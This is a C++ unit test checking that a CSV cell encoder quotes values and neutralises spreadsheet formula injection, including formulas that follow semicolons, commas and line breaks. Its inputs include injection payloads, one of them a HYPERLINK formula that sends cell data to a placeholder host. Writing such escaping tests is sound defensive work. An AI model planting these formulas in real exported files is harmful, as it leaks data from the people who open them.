// The cells of carelog.csv: what a spreadsheet program, splitting at commas or at
// semicolons, with or without minding quotes, shows of each value.
#include <gtest/gtest.h>

#include "server/journal/Journal.h"

namespace pelmora {
namespace {

TEST(JournalCsvCell, QuotesTextAndShowsEveryStartOfAFormulaAsText) {
    const std::pair<std::string_view, std::string_view> cases[] = {
        // the value, its cell
        {"", ""},
        {"12", "12"},
        {"-12.5", "-12.5"},
        {"+3", "+3"},
        {"2011 2052", "\"2011 2052\""},
        {"a=b", "\"a=b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"=1+2", "\"'=1+2\""},
        {"+1+1", "\"'+1+1\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\t=1", "\"'\t=1\""},
        {"\r=1", "\"\r'=1\""}, // a line break first: the start after it is guarded
        {" =1", "\"' =1\""},
        {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
        // after each semicolon and comma, for programs that split there inside quotes
        {"x;=1+1;y", "\"x;'=1+1;y\""},
        {"x,=1+1,y", "\"x,'=1+1,y\""},
        {"x; @A1", "\"x;' @A1\""},
        {"a;-5;+7", "\"a;-5;+7\""},
        {"a,-5-1", "\"a,'-5-1\""},
        {";;=1", "\";;'=1\""},
        {"=1;", "\"'=1;\""},
        // and after a line break, for programs that end a record at any
        {"ok\r\n=1+1", "\"ok\r\n'=1+1\""},
        {"Gr\xC3\xBC\xC3\x9F"
         "e, \"ok\"",
         "\"Gr\xC3\xBC\xC3\x9F"
         "e, \"\"ok\"\"\""},
    };
    for (const auto& [value, cell] : cases)
        EXPECT_EQ(journal::CsvCell(value), cell) << value;
}

} // namespace
} // namespace pelmora
